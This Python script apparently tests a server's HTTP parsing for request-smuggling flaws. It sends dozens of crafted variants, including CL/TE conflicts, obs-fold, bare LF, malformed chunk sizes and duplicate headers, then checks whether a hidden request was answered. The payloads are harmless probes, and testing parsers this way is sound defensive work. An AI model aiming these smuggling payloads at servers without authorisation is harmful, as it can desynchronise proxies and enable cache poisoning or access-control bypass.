#!/usr/bin/python3
"""Sends request-smuggling variants over raw sockets and prints what came back.

Each variant is sent on its own connection, followed on the same connection by
a plain GET: a server that reads the framing the way an attacker wants would
answer the hidden request as a second response. Usage: smuggle.py HOST:PORT
"""
import socket
import sys

HOST, PORT = sys.argv[1].rsplit(":", 1)
PORT = int(PORT)
# The path whose answer shows a second request was read; echo shows what the API got.
TARGET = sys.argv[2] if len(sys.argv) > 2 else "/api/v1/echo/callback"

HIDDEN = "GET /api/v1/echo/SMUGGLED/callback HTTP/1.1\r\nHost: h\r\n\r\n"


def variant(name, head, body):
    return name, ("POST " + TARGET + " HTTP/1.1\r\nHost: h\r\n" + head + "\r\n").encode() + body.encode()


def body_chunked_then_hidden():
    return "0\r\n\r\n" + HIDDEN


VARIANTS = [
    variant("CL+TE", "Content-Length: 4\r\nTransfer-Encoding: chunked\r\n", body_chunked_then_hidden()),
    variant("TE+CL", "Transfer-Encoding: chunked\r\nContent-Length: 4\r\n", body_chunked_then_hidden()),
    variant("duplicate CL same", "Content-Length: 5\r\nContent-Length: 5\r\n", "hello"),
    variant("duplicate CL conflicting", "Content-Length: 5\r\nContent-Length: 0\r\n", "hello" + HIDDEN),
    variant("CL list conflicting", "Content-Length: 5, 0\r\n", "hello" + HIDDEN),
    variant("CL list same", "Content-Length: 5, 5\r\n", "hello"),
    variant("CL plus sign", "Content-Length: +5\r\n", "hello"),
    variant("CL hex", "Content-Length: 0x5\r\n", "hello"),
    variant("CL space inside", "Content-Length: 5 0\r\n", "hello"),
    variant("CL huge", "Content-Length: 99999999999999999999999\r\n", "hello"),
    variant("CL negative", "Content-Length: -1\r\n", "hello"),
    variant("obs-fold in TE", "Transfer-Encoding:\r\n chunked\r\n", body_chunked_then_hidden()),
    variant("obs-fold in other header", "X-A: a\r\n b\r\nContent-Length: 0\r\n", ""),
    ("bare LF request line", ("POST " + TARGET + " HTTP/1.1\nHost: h\nContent-Length: 0\n\n").encode()),
    variant("bare LF in one header", "X-A: a\nContent-Length: 0\r\n", ""),
    variant("bare CR in header", "X-A: a\rContent-Length: 0\r\n", ""),
    variant("chunk size junk", "Transfer-Encoding: chunked\r\n", "5junk\r\nhello\r\n0\r\n\r\n"),
    variant("chunk size 0x", "Transfer-Encoding: chunked\r\n", "0x5\r\nhello\r\n0\r\n\r\n"),
    variant("chunk size plus", "Transfer-Encoding: chunked\r\n", "+5\r\nhello\r\n0\r\n\r\n"),
    variant("chunk size space then junk", "Transfer-Encoding: chunked\r\n", "5 x\r\nhello\r\n0\r\n\r\n"),
    variant("chunk ext ok", "Transfer-Encoding: chunked\r\n", "5;a=b\r\nhello\r\n0\r\n\r\n"),
    variant("chunk size huge", "Transfer-Encoding: chunked\r\n", "fffffffffffffffff1\r\nhello\r\n0\r\n\r\n"),
    variant("chunk data longer than size", "Transfer-Encoding: chunked\r\n", "3\r\nhello\r\n0\r\n\r\n"),
    variant("chunk bare LF", "Transfer-Encoding: chunked\r\n", "5\nhello\n0\n\n"),
    variant("TE chunked, identity", "Transfer-Encoding: chunked, identity\r\n", body_chunked_then_hidden()),
    variant("TE identity, chunked", "Transfer-Encoding: identity, chunked\r\n", "5\r\nhello\r\n0\r\n\r\n"),
    variant("TE identity", "Transfer-Encoding: identity\r\nContent-Length: 5\r\n", "hello"),
    variant("TE gzip", "Transfer-Encoding: gzip\r\n", "hello"),
    variant("TE chunked twice", "Transfer-Encoding: chunked\r\nTransfer-Encoding: chunked\r\n", "5\r\nhello\r\n0\r\n\r\n"),
    variant("TE Chunked case", "Transfer-Encoding: Chunked\r\n", "5\r\nhello\r\n0\r\n\r\n"),
    variant("TE chunked with space before colon", "Transfer-Encoding : chunked\r\n", body_chunked_then_hidden()),
    variant("TE xchunked", "Transfer-Encoding: xchunked\r\n", body_chunked_then_hidden()),
    variant("TE chunked tab", "Transfer-Encoding:\tchunked\r\n", "5\r\nhello\r\n0\r\n\r\n"),
    variant("TE vertical tab", "Transfer-Encoding:\x0bchunked\r\n", body_chunked_then_hidden()),
    variant("CL with space before colon", "Content-Length : 5\r\n", "hello"),
    variant("NUL in header", "X-A: a\x00b\r\nContent-Length: 0\r\n", ""),
    ("HTTP/1.0 TE", ("POST " + TARGET + " HTTP/1.0\r\nTransfer-Encoding: chunked\r\n\r\n" + body_chunked_then_hidden()).encode()),
    ("space in target", ("GET /api/v1/echo x HTTP/1.1\r\nHost: h\r\n\r\n").encode()),
    ("HTTP/1.1 without Host", ("GET /api/v1/echo HTTP/1.1\r\n\r\n").encode()),
    ("two Host", ("GET /api/v1/echo HTTP/1.1\r\nHost: a\r\nHost: b\r\n\r\n").encode()),
    ("absolute-form other host", ("GET http://evil/api/v1/echo HTTP/1.1\r\nHost: h\r\n\r\n").encode()),
    ("trailer with CL", ("POST " + TARGET + " HTTP/1.1\r\nHost: h\r\nTransfer-Encoding: chunked\r\n\r\n5\r\nhello\r\n0\r\nContent-Length: 99\r\n\r\n").encode()),
]


def exchange(data, follow):
    s = socket.create_connection((HOST, PORT), timeout=3)
    s.sendall(data)
    if follow:
        try:
            s.sendall(b"GET /api/v1/echo/FOLLOW/callback HTTP/1.1\r\nHost: h\r\n\r\n")
        except OSError:
            pass
    out = b""
    try:
        while True:
            b = s.recv(65536)
            if not b:
                break
            out += b
    except socket.timeout:
        out += b"<timeout>"
    except OSError as e:
        out += ("<%s>" % e).encode()
    s.close()
    return out


def summary(out):
    statuses = [line.split(b" ")[1].decode() for line in out.split(b"\r\n") if line.startswith(b"HTTP/1.")]
    smuggled = b"SMUGGLED" in out
    bodies = out.count(b'"method"')
    closed = not out.endswith(b"<timeout>")
    return statuses, smuggled, bodies, closed


for item in VARIANTS:
    name, data = item
    out = exchange(data, follow=True)
    statuses, smuggled, bodies, closed = summary(out)
    print("%-38s statuses=%-16s smuggled=%s echo-bodies=%d closed=%s" %
          (name, ",".join(statuses) or "-", "YES" if smuggled else "no", bodies, closed))
